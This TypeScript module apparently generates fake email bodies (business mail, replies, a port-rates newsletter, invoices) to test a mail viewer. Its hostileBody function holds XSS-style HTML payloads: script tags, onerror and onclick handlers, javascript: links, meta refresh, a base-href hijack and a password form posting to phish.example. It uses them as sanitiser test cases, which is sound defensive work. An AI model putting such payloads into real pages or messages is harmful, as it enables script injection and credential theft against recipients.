import type { Prng } from './prng';
import { escapeHtml } from './html';
import { CLOSINGS, GREETINGS, PORTS, SENTENCES, VESSELS } from './words';

/** Who and what a generated body talks about. */
export interface BodyContext {
  senderName: string;
  senderMail: string;
  recipientName: string;
  subject: string;
  sendDate: string;
}

function paragraphs(rng: Prng, count: number): string[] {
  const out: string[] = [];
  for (let p = 0; p < count; p++) {
    const lines: string[] = [];
    const sentences = rng.int(1, 3);
    for (let s = 0; s < sentences; s++) lines.push(rng.pick(SENTENCES));
    out.push(lines.join(' '));
  }
  return out;
}

function firstName(name: string): string {
  return name.split(' ')[0] ?? name;
}

/** A plain-text body, line breaks and all, as mail programs without HTML send it. */
export function plainBody(rng: Prng, ctx: BodyContext): string {
  const parts = [
    `${rng.pick(GREETINGS)} ${firstName(ctx.recipientName)},`,
    ...paragraphs(rng, rng.int(1, 4)),
    `${rng.pick(CLOSINGS)},\n${ctx.senderName}`,
  ];
  return parts.join('\n\n');
}

/** An HTML business mail with a signature block. */
export function htmlBody(rng: Prng, ctx: BodyContext, extraHtml = ''): string {
  const paras = paragraphs(rng, rng.int(1, 4))
    .map((p) => `<p style="margin:0 0 10px 0">${escapeHtml(p)}</p>`)
    .join('');
  return (
    `<div style="font-family:Calibri,Arial,sans-serif;font-size:11pt;color:#1f1f1f">` +
    `<p>${rng.pick(GREETINGS)} ${escapeHtml(firstName(ctx.recipientName))},</p>${paras}${extraHtml}` +
    `<p>${rng.pick(CLOSINGS)},<br>${escapeHtml(ctx.senderName)}</p></div>`
  );
}

/** A reply that quotes the mail it answers, in one of the two common quoting styles. */
export function quotedReply(rng: Prng, ctx: BodyContext, quoted: BodyContext): string {
  const answer = htmlBody(rng, ctx);
  const original = htmlBody(rng, quoted);
  if (rng.chance(0.5)) {
    return (
      `${answer}<div><br></div><div style="border-top:1px solid #b5c4df;padding-top:3px">` +
      `<b>From:</b> ${escapeHtml(quoted.senderName)} &lt;${escapeHtml(quoted.senderMail)}&gt;<br>` +
      `<b>Sent:</b> ${escapeHtml(quoted.sendDate)}<br><b>Subject:</b> ${escapeHtml(quoted.subject)}</div>` +
      `<div>-----Original Message-----</div>${original}`
    );
  }
  return (
    `${answer}<div>On ${escapeHtml(quoted.sendDate)}, ${escapeHtml(quoted.senderName)} wrote:</div>` +
    `<blockquote style="margin:0 0 0 .8ex;border-left:1px solid #ccc;padding-left:1ex">${original}</blockquote>`
  );
}

/** A newsletter: a full document with a style sheet, layout tables and an inline header image. */
export function newsletterBody(
  rng: Prng,
  publisher: { name: string; color: string },
  headerCid: string,
  withEmptyTitle: boolean,
): string {
  const rows = rng
    .some(PORTS, rng.int(4, 7))
    .map((port) => {
      const rate = (rng.int(800, 4200) / 100).toFixed(2);
      const change = (rng.int(-150, 150) / 10).toFixed(1);
      const cls = change.startsWith('-') ? 'down' : 'up';
      return `<tr><td>${port}</td><td class="num">${rate}</td><td class="num ${cls}">${change}%</td></tr>`;
    })
    .join('');
  const stories = paragraphs(rng, 3)
    .map((p, i) => `<tr><td class="story"><h2>Story ${i + 1}: ${rng.pick(VESSELS)}</h2><p>${p}</p></td></tr>`)
    .join('');
  return (
    `<!DOCTYPE html><html><head><meta charset="utf-8">${withEmptyTitle ? '<title></title>' : ''}` +
    `<style type="text/css">` +
    `body{margin:0;padding:0;background:#f2f2f2;font-family:Helvetica,Arial,sans-serif}` +
    `.wrapper{width:100%;max-width:640px;margin:0 auto;background:#ffffff}` +
    `.header{background:${publisher.color};color:#ffffff;padding:20px;font-size:22px}` +
    `.story h2{font-size:18px;color:${publisher.color};margin:16px 0 4px}` +
    `.rates th{background:#eeeeee;text-align:left;padding:4px 8px}` +
    `.rates td{padding:4px 8px;border-bottom:1px solid #dddddd}` +
    `.num{text-align:right}.up{color:#38761d}.down{color:#cc0000}` +
    `@media only screen and (max-width:480px){.wrapper{width:100% !important}.header{font-size:18px}}` +
    `</style></head><body>` +
    `<table class="wrapper" width="640" cellpadding="0" cellspacing="0" border="0" align="center">` +
    `<tr><td class="header"><img src="cid:${headerCid}" width="120" height="40" alt="logo"> ${publisher.name}</td></tr>` +
    stories +
    `<tr><td><table class="rates" width="100%" cellpadding="0" cellspacing="0">` +
    `<tr><th>Port</th><th class="num">Rate</th><th class="num">Change</th></tr>${rows}</table></td></tr>` +
    `<tr><td style="font-size:11px;color:#888888;padding:16px">You receive this newsletter because you ` +
    `subscribed. <a href="https://newsletter.example/unsubscribe">Unsubscribe</a></td></tr>` +
    `</table></body></html>`
  );
}

/** An invoice notice with a table of positions. */
export function invoiceBody(rng: Prng, ctx: BodyContext, number: string): string {
  let total = 0;
  const lines = rng
    .some(['Freight', 'Port dues', 'Agency fee', 'Pilotage', 'Towage', 'Bunkers', 'Survey'], rng.int(2, 5))
    .map((item) => {
      const amount = rng.int(500, 48000);
      total += amount;
      return `<tr><td style="padding:2px 8px">${item}</td><td style="padding:2px 8px;text-align:right">${amount.toLocaleString('en-US')}.00</td></tr>`;
    })
    .join('');
  return htmlBody(
    rng,
    ctx,
    `<p>Invoice <b>${number}</b> is attached. Summary:</p>` +
      `<table border="1" cellspacing="0" style="border-collapse:collapse;font-size:10pt">${lines}` +
      `<tr><td style="padding:2px 8px"><b>Total USD</b></td><td style="padding:2px 8px;text-align:right">` +
      `<b>${total.toLocaleString('en-US')}.00</b></td></tr></table>`,
  );
}

/** A short internal message. */
export function intercomBody(rng: Prng): string {
  return `<div>${escapeHtml(rng.pick(SENTENCES))}</div><div>${escapeHtml(rng.pick(SENTENCES))}</div>`;
}

/**
 * A mail built to test the viewer's clean-up: scripts, event handlers, script links, frames, forms and
 * page-wide style rules that must never take effect.
 */
export function hostileBody(variant: number): string {
  const variants = [
    `<html><head><style>body{display:none} *{color:red !important}</style>` +
      `<script>document.title='owned'</script></head><body><p>Your parcel is waiting.</p>` +
      `<img src="x" onerror="alert('img')"><a href="javascript:alert('link')">Track parcel</a></body></html>`,
    `<div onclick="alert(1)">Click to confirm your account</div><iframe src="https://phish.example/"></iframe>` +
      `<form action="https://phish.example/login" method="post"><input name="password" type="password">` +
      `<button>Log in</button></form><svg><script>alert(2)</script></svg>`,
    `<p>Invoice overdue</p><object data="https://phish.example/x.swf"></object>` +
      `<meta http-equiv="refresh" content="0;url=https://phish.example/"><base href="https://phish.example/">` +
      `<a href="https://phish.example/pay" style="position:fixed;top:0;left:0;width:100%;height:100%">Pay now</a>`,
  ];
  return variants[variant % variants.length] as string;
}
